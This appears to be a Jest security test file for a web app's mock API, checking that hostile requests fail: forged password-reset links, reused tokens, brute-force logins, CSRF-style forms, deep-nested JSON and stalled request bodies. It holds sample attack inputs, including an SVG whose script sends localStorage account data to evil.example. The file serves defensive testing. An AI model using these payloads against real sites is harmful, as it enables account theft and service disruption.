/** @jest-environment node */
import { connect } from 'node:net';

import { MAX_JSON_DEPTH } from './bodyParsers';
import { mailLinkBases } from './mailLinks';
import { MAX_RECORDED_REQUESTS, type RecordedRequest, recordRequest } from './recorder';
import {
  LOGIN_REFUSED_MESSAGE,
  SAMPLE_EMPTY_MEMBER,
  SAMPLE_FIRST_LOGIN_MEMBER,
  SAMPLE_MEMBER,
} from './sampleAccounts';
import { resetState } from './state';
import { Reply, TestServer, startTestServer } from './testSupport';

// What an attacker would send, one row each: the answer, and what must not have happened.
// The server runs with the real rate limits (factor 1); each row starts from the sample data.

const API = '/API/v1';
let server: TestServer;

beforeAll(async () => {
  server = await startTestServer(null, { rateLimitFactor: 1 });
});
afterAll(() => server.close());
beforeEach(() => {
  resetState(server.state);
  for (const account of server.state.accounts) account.sessions = [];
});

const json = (method: string, path: string, body: unknown, headers: Record<string, string> = {}) =>
  server.call(method, `${API}${path}`, { body, headers });
const login = (username: string, password: string) =>
  json('POST', '/mobile/user/login', { username, password });
const detail = (token: string) =>
  server.call('GET', `${API}/mobile/user/detail`, { headers: { Authorization: token } });
const resetLink = () => `http://${server.host}/changepassword/`;

async function mailedResetToken(email = SAMPLE_MEMBER.username): Promise<string> {
  const sent = await json('POST', '/mobile/user/forgot-password', { email, link: resetLink() });
  if (sent.body?.status !== true) throw new Error(`no reset mail: ${sent.text}`);
  return server.state.outbox.at(-1)?.token ?? '';
}

function upload(data: Buffer, headers: Record<string, string>, filename = 'me.jpg'): Promise<Reply> {
  const boundary = '----qmhostile';
  const raw = Buffer.concat([
    Buffer.from(
      `--${boundary}\r\nContent-Disposition: form-data; name="image"; filename="${filename}"\r\nContent-Type: image/jpg\r\n\r\n`,
    ),
    data,
    Buffer.from(`\r\n--${boundary}--\r\n`),
  ]);
  return server.call('POST', `${API}/backoffice/upload/image?destination=clients`, {
    headers: { 'content-type': `multipart/form-data; boundary=${boundary}`, ...headers },
    raw,
  });
}

const PNG = Buffer.from('89504e470d0a1a0a0000000d49484452', 'hex');
const SVG = Buffer.from(
  '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?"+localStorage.account)</script></svg>',
);

/** Sends a request whose body never completes; resolves with what came back once the server hangs up. */
function stalledBody(origin: string): Promise<string> {
  const { hostname, port } = new URL(origin);
  return new Promise((resolve, reject) => {
    const socket = connect(Number(port), hostname);
    let received = '';
    socket.on('data', (chunk) => (received += chunk.toString()));
    socket.on('close', () => resolve(received));
    socket.on('error', reject);
    socket.write(
      `POST ${API}/mobile/user/login HTTP/1.1\r\nHost: ${hostname}:${port}\r\n` +
        'Content-Type: application/json\r\nContent-Length: 100\r\n\r\n{"username":',
    );
  });
}

interface Row {
  name: string;
  send: () => Promise<Reply>;
  status: number;
  mustNot: string;
  /** Throws when what must not happen happened. */
  holds: (reply: Reply) => Promise<void> | void;
}

const noMail = () => expect(server.state.outbox).toEqual([]);
const noUpload = () => expect(server.state.uploads.size).toBe(0);

const rows: Row[] = [
  {
    name: 'a foreign reset link',
    send: () =>
      json('POST', '/mobile/user/forgot-password', {
        email: SAMPLE_MEMBER.username,
        link: 'https://evil.example/',
      }),
    status: 400,
    mustNot: 'mail a token',
    holds: noMail,
  },
  {
    name: "a foreign host with the app's path",
    send: () =>
      json('POST', '/mobile/user/forgot-password', {
        email: SAMPLE_MEMBER.username,
        link: `https://${server.host}.evil.example/changepassword/`,
      }),
    status: 400,
    mustNot: 'mail a token',
    holds: noMail,
  },
  {
    name: 'a reset link that is no text',
    send: () => json('POST', '/mobile/user/forgot-password', { email: SAMPLE_MEMBER.username, link: ['x'] }),
    status: 400,
    mustNot: 'mail a token',
    holds: noMail,
  },
  {
    name: 'a foreign e-mail-change link',
    send: async () =>
      json(
        'PUT',
        '/mobile/user/email',
        { email: 'new@quaymark.test', link: 'https://evil.example/changeemail/' },
        { Authorization: (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token },
      ),
    status: 400,
    mustNot: 'mail a confirmation token',
    holds: () => {
      noMail();
      expect(server.state.emailTokens.size).toBe(0);
    },
  },
  {
    name: 'an old token after a password reset',
    send: async () => {
      const token = (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token;
      await json('PUT', '/mobile/user/reset-password', {
        token: await mailedResetToken(),
        password: 'Reset1234',
      });
      return detail(token);
    },
    status: 403,
    mustNot: 'keep the session',
    holds: (reply) => expect(reply.body).toEqual({ status: false, message: 'Session Expired' }),
  },
  {
    name: 'an old token after a password change',
    send: async () => {
      const token = (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token;
      const other = (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token;
      await json(
        'PUT',
        '/mobile/user/change-password',
        { is_first: false, password: 'Changed123', currentPassword: SAMPLE_MEMBER.password },
        { authorization: other },
      );
      return detail(token);
    },
    status: 403,
    mustNot: 'keep any session of the account',
    holds: () => expect(server.state.accounts.find((a) => a.id === SAMPLE_MEMBER.id)?.sessions).toEqual([]),
  },
  {
    name: 'a reused reset token',
    send: async () => {
      const token = await mailedResetToken();
      await json('PUT', '/mobile/user/reset-password', { token, password: 'Reset1234' });
      return json('PUT', '/mobile/user/reset-password', { token, password: 'Hijack1234' });
    },
    status: 400,
    mustNot: 'set the password again',
    holds: async () => expect((await login(SAMPLE_MEMBER.username, 'Hijack1234')).body.status).toBe(false),
  },
  {
    name: 'a reset token that a later mail replaced',
    send: async () => {
      const first = await mailedResetToken();
      await mailedResetToken();
      return json('PUT', '/mobile/user/reset-password', { token: first, password: 'Hijack1234' });
    },
    status: 400,
    mustNot: 'set the password',
    holds: async () => expect((await login(SAMPLE_MEMBER.username, 'Hijack1234')).body.status).toBe(false),
  },
  {
    name: 'a reset token past its hour',
    send: async () => {
      const token = await mailedResetToken();
      const entry = server.state.resetTokens.get(token);
      if (entry) entry.expiresAt = Date.now() - 1;
      return json('PUT', '/mobile/user/reset-password', { token, password: 'Hijack1234' });
    },
    status: 400,
    mustNot: 'set the password',
    holds: async () =>
      expect((await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.status).toBe(true),
  },
  {
    name: '`is_first` for an ordinary account',
    send: async () =>
      json(
        'PUT',
        '/mobile/user/change-password',
        { is_first: true, password: 'Hijack1234', currentPassword: null },
        { authorization: (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token },
      ),
    status: 403,
    mustNot: 'change the password without the current one',
    holds: async () =>
      expect((await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.status).toBe(true),
  },
  {
    name: 'a guessed uid',
    send: () => json('POST', '/mobile/user/login/uid-member-0101', undefined),
    status: 200,
    mustNot: 'sign anyone in, or tell that the uid is unknown',
    holds: (reply) => expect(reply.body).toEqual({ status: false, message: LOGIN_REFUSED_MESSAGE }),
  },
  {
    name: 'an SVG with a script, with a token',
    send: async () =>
      upload(
        SVG,
        { authorization: (await login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password)).body.token },
        'me.svg',
      ),
    status: 415,
    mustNot: 'store or serve it',
    holds: noUpload,
  },
  {
    name: 'a PNG without a token',
    send: () => upload(PNG, {}),
    status: 401,
    mustNot: 'store it',
    holds: noUpload,
  },
  {
    name: 'a PNG with an ended token',
    send: () => upload(PNG, { authorization: 'QM5f1c0a8e2b7d4e61a9c3b0d27e84f195' }),
    status: 403,
    mustNot: 'store it',
    holds: noUpload,
  },
  {
    name: 'the 11th login of one account in a minute',
    send: async () => {
      for (let i = 0; i < 10; i++) await login(SAMPLE_MEMBER.username, `guess-${i}`);
      return login(SAMPLE_MEMBER.username, SAMPLE_MEMBER.password);
    },
    status: 429,
    mustNot: 'check the password',
    holds: (reply) => {
      expect(reply.headers['retry-after']).toMatch(/^\d+$/);
      expect(reply.body).toEqual({ status: false, message: expect.stringMatching(/Too many requests/) });
    },
  },
  {
    name: 'the 31st login from one address in a minute',
    send: async () => {
      for (let i = 0; i < 30; i++) await login(`someone-${i}@quaymark.test`, 'guess');
      return login(SAMPLE_EMPTY_MEMBER.username, SAMPLE_EMPTY_MEMBER.password);
    },
    status: 429,
    mustNot: 'sign in',
    holds: (reply) => expect(reply.body.token).toBeUndefined(),
  },
  {
    name: 'the 31st uid login from one address in a minute',
    send: async () => {
      for (let i = 0; i < 30; i++) await json('POST', `/mobile/user/login/uid-${i}`, undefined);
      return json('POST', `/mobile/user/login/${SAMPLE_MEMBER.uid}`, undefined);
    },
    status: 429,
    mustNot: 'sign in',
    holds: (reply) => expect(reply.body.token).toBeUndefined(),
  },
  {
    name: 'the 4th reset mail to one account in a minute',
    send: async () => {
      for (let i = 0; i < 3; i++) await mailedResetToken();
      return json('POST', '/mobile/user/forgot-password', {
        email: SAMPLE_MEMBER.username,
        link: resetLink(),
      });
    },
    status: 429,
    mustNot: 'send a 4th mail',
    holds: () => expect(server.state.outbox).toHaveLength(3),
  },
  {
    name: `a sign-up nested ${MAX_JSON_DEPTH + 1} deep`,
    send: () =>
      server.call('POST', `${API}/mobile/user/signup`, {
        headers: { 'content-type': 'application/json' },
        raw: `{"first_name":"a","last_name":"b","email":"c","city":${'['.repeat(MAX_JSON_DEPTH)}${']'.repeat(MAX_JSON_DEPTH)}}`,
      }),
    status: 400,
    mustNot: 'store it, or break the controls that list sign-ups',
    holds: async () => {
      expect(server.state.signups).toEqual([]);
      expect((await server.call('GET', '/__dev/signups')).status).toBe(200);
    },
  },
  {
    name: 'a sign-up nested 500,000 deep',
    send: () =>
      server.call('POST', `${API}/mobile/user/signup`, {
        headers: { 'content-type': 'application/json' },
        raw: `{"image":${'['.repeat(500_000)}${']'.repeat(500_000)}}`,
      }),
    status: 413,
    mustNot: 'parse or store it',
    holds: () => expect(server.state.signups).toEqual([]),
  },
  {
    name: 'a login body of 8 KB',
    send: () => login(SAMPLE_MEMBER.username, 'x'.repeat(8 * 1024)),
    status: 413,
    mustNot: 'parse it',
    holds: () => expect(server.requests.at(-1)?.body).toBeUndefined(),
  },
  {
    name: 'a cross-site urlencoded form',
    send: () =>
      server.call('POST', `${API}/mobile/user/login`, {
        headers: { 'content-type': 'application/x-www-form-urlencoded', origin: 'https://evil.example' },
        raw: `username=${encodeURIComponent(SAMPLE_MEMBER.username)}&password=${SAMPLE_MEMBER.password}`,
      }),
    status: 403,
    mustNot: 'sign in',
    holds: () => expect(server.state.accounts.every((a) => a.sessions.length === 0)).toBe(true),
  },
  {
    name: 'an urlencoded login with no Origin',
    send: () =>
      server.call('POST', `${API}/mobile/user/login`, {
        headers: { 'content-type': 'application/x-www-form-urlencoded' },
        raw: `username=${encodeURIComponent(SAMPLE_MEMBER.username)}&password=${SAMPLE_MEMBER.password}`,
      }),
    status: 415,
    mustNot: 'sign in',
    holds: () => expect(server.state.accounts.every((a) => a.sessions.length === 0)).toBe(true),
  },
  {
    name: 'a text/plain form (no preflight) carrying JSON',
    send: () =>
      server.call('POST', `${API}/mobile/user/login`, {
        headers: { 'content-type': 'text/plain' },
        raw: JSON.stringify({ username: SAMPLE_MEMBER.username, password: SAMPLE_MEMBER.password }),
      }),
    status: 415,
    mustNot: 'sign in',
    holds: () => expect(server.state.accounts.every((a) => a.sessions.length === 0)).toBe(true),
  },
  {
    name: 'a request from a sandboxed page (Origin null)',
    send: () =>
      json(
        'POST',
        '/mobile/user/login',
        { username: SAMPLE_MEMBER.username, password: SAMPLE_MEMBER.password },
        { origin: 'null' },
      ),
    status: 403,
    mustNot: 'sign in',
    holds: () => expect(server.state.accounts.every((a) => a.sessions.length === 0)).toBe(true),
  },
  {
    name: 'a reset of the sample data from another site',
    send: async () => {
      await mailedResetToken();
      return server.call('POST', '/__dev/reset', { headers: { origin: 'https://evil.example' } });
    },
    status: 403,
    mustNot: 'reset anything',
    holds: () => expect(server.state.outbox).toHaveLength(1),
  },
];

describe('hostile requests', () => {
  it.each(rows)('$name answers $status and does not $mustNot', async ({ send, status, holds }) => {
    const reply = await send();
    expect(reply.status).toBe(status);
    await holds(reply);
  });

  it('drops a request whose body never completes', async () => {
    const quick = await startTestServer(null, { requestTimeoutMs: 300 });
    try {
      expect(await stalledBody(quick.origin)).toMatch(/^HTTP\/1\.1 408/);
    } finally {
      await quick.close();
    }
  });

  it('records no password, token or uid, and serves none at /__dev/requests', async () => {
    const token = (await login(SAMPLE_FIRST_LOGIN_MEMBER.username, SAMPLE_FIRST_LOGIN_MEMBER.password)).body
      .token;
    await json(
      'PUT',
      '/mobile/user/change-password',
      { is_first: true, password: 'Secret12345', currentPassword: null },
      { authorization: token },
    );
    await json('POST', `/mobile/user/login/${SAMPLE_MEMBER.uid}`, undefined);
    await json('POST', '/mobile/user/forgot-password', { email: SAMPLE_MEMBER.username, link: resetLink() });
    const resetToken = server.state.outbox.at(-1)?.token ?? '';
    await server.call('GET', `${API}/mobile/user/verify-email?token=${resetToken}`);

    const served = (await server.call('GET', '/__dev/requests')).text;
    const kept = JSON.stringify(server.requests);
    for (const secret of [
      SAMPLE_FIRST_LOGIN_MEMBER.password,
      'Secret12345',
      token,
      SAMPLE_MEMBER.uid,
      resetToken,
    ]) {
      expect(served).not.toContain(secret);
      expect(kept).not.toContain(secret);
    }
    expect(served).toContain('/mobile/user/change-password');
  });

  it(`keeps only the latest ${MAX_RECORDED_REQUESTS} requests`, () => {
    const record: RecordedRequest[] = [];
    for (let i = 0; i <= MAX_RECORDED_REQUESTS; i++) {
      recordRequest(record, { method: 'GET', url: `/${i}`, headers: {}, body: undefined });
    }
    expect(record).toHaveLength(MAX_RECORDED_REQUESTS);
    expect(record[0].url).toBe('/1');
  });
});

describe('the links a mail may carry', () => {
  const request = (host: string) => ({ host, protocol: 'http' }) as Parameters<typeof mailLinkBases>[1];

  it.each([
    [
      'a loopback host, on its own',
      '127.0.0.1:8111',
      {},
      ['https://127.0.0.1:8111/changeemail/', 'http://127.0.0.1:8111/changeemail/'],
    ],
    [
      'a configured host: https only',
      '127.0.0.1:8111',
      { deepLinkHosts: ['app.quaymark.example'] },
      ['https://app.quaymark.example/changeemail/'],
    ],
  ])('%s', (_name, host, settings, bases) => {
    expect(mailLinkBases('changeemail', request(host), settings)).toEqual(bases);
  });

  it('lets the reset mail open the reset page too', () => {
    expect(mailLinkBases('changepassword', request('localhost:8080'), {})).toContain(
      'http://localhost:8080/site/reset-password/?type=changepassword&token=',
    );
  });
});
